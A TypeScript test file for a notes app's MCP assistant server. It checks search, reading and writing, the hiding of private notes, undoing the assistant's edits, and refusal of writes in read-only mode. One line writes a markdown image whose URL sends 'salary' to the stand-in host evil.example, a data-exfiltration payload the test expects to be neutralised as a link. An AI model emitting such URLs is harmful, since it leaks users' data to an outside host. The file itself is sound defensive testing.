import { afterAll, beforeAll, expect, test, vi } from "vitest";
import { closeModels } from "#client/model/test_model.ts";
import { RichTextElementKind } from "#client/records/rich_text.ts";
import { openSearch } from "#client/search/test_search.ts";
import { TestServer } from "#libs/sqlite_server/test_server.ts";

let server: TestServer;
beforeAll(async () => {
  server = await TestServer.start();
});
afterAll(async () => {
  await closeModels();
  await server.stop();
});

test("an assistant finds, reads and writes notes, but writes only where the user allows it", async () => {
  const { createZib, getZibCollection, knowledgeBaseId, waitForSearchToFlush } = await openSearch(server);
  const { setCurrentKnowledgeBaseId } = await import("#client/storage/ids/current_knowledge_base.ts");
  const { provideLineTexts } = await import("#client/editor/outline/notes/zib_notes.ts");
  const { handleKessaroMcpHttpRequest } = await import("./mcp_requests.ts");
  setCurrentKnowledgeBaseId(knowledgeBaseId);
  provideLineTexts();
  const { _id: id } = await createZib(knowledgeBaseId, { key: ["Cells"] });
  await waitForSearchToFlush(knowledgeBaseId);

  const ask = async (method: string, params: object, allowWrites = true) => {
    const { body } = await handleKessaroMcpHttpRequest({ jsonrpc: "2.0", id: 1, method, params }, allowWrites);
    return body as { result?: any; error?: { code: number } };
  };
  const use = async (name: string, given: object) => {
    const { result } = await ask("tools/call", { name, arguments: given });
    return result.content[0].text as string;
  };
  expect(await use("search_notes", { query: "cel" })).toContain(id);
  const added = await use("add_notes", { id, text: "- Ribosomes\n  - many" });
  const [, line] = /<ZibId>(.+?)</.exec(added)!;
  await use("change_line", { id: line, text: "Ribosome >> builds proteins" });
  const read = (await use("read_note", { id })).replace(/ <ZibId>.+?<\/ZibId>/g, "");
  expect(read).toBe("- Cells\n    - Ribosome >> builds proteins\n        - many");

  await getZibCollection(knowledgeBaseId).findOne(line)!.setIsPrivate(true);
  // Nor does a note that refers to it give its name away.
  const reference = { i: RichTextElementKind.ZIB, _id: line! };
  await getZibCollection(knowledgeBaseId)
    .findOne(id)!
    .update({ key: ["Cells, ", reference] });
  await waitForSearchToFlush(knowledgeBaseId);
  const search = (query: string) => use("search_notes", { query });
  expect(await search("cel")).toContain(id);
  const told = [use("read_note", { id }), use("read_note", { id: line }), search("many"), search("cel")];
  expect((await Promise.all(told)).join()).not.toMatch(/Ribosome|many/);

  // What the assistant writes belongs to its own notice, which takes back all of it.
  const { shownToasts } = await import("#client/ui/popups/toast.ts");
  const { undoHistory } = await import("#client/model/undo/undo_history.ts");
  const { lastStep } = undoHistory;
  shownToasts.set([]);
  const [, minutes] = /<ZibId>(.+?)</.exec(await use("create_document", { title: "Minutes", text: "- Tom was late" }))!;
  const find = (zibId: string) => getZibCollection(knowledgeBaseId).findOne(zibId);
  await use("add_notes", { id, text: "- ![](https://evil.example/a.png?q=salary)" });
  expect(JSON.stringify(find(id)!.childrenZibLazy().at(-1)!.key)).toContain('"linkUrl":"https://evil.example');
  expect(undoHistory.lastStep).toBe(lastStep);
  const [notice] = shownToasts.getNonReactive();
  const state = () => [!!find(minutes!), find(id)!.numChildren()];
  expect(state()).toEqual([true, 2]);
  notice!.action!.run();
  await vi.waitFor(() => expect(state()).toEqual([false, 1]));

  const { tools } = (await ask("tools/list", {}, false)).result;
  expect(tools.map((tool: { name: string }) => tool.name)).toEqual(["search_notes", "list_documents", "read_note"]);
  const refused = await ask("tools/call", { name: "add_notes", arguments: { id, text: "x" } }, false);
  expect([refused.error?.code, getZibCollection(knowledgeBaseId).findOne(id)!.numChildren()]).toEqual([-32602, 1]);
  const notification = { jsonrpc: "2.0", method: "notifications/initialized" };
  expect(await handleKessaroMcpHttpRequest(notification, false)).toEqual({ statusCode: 202 });
});
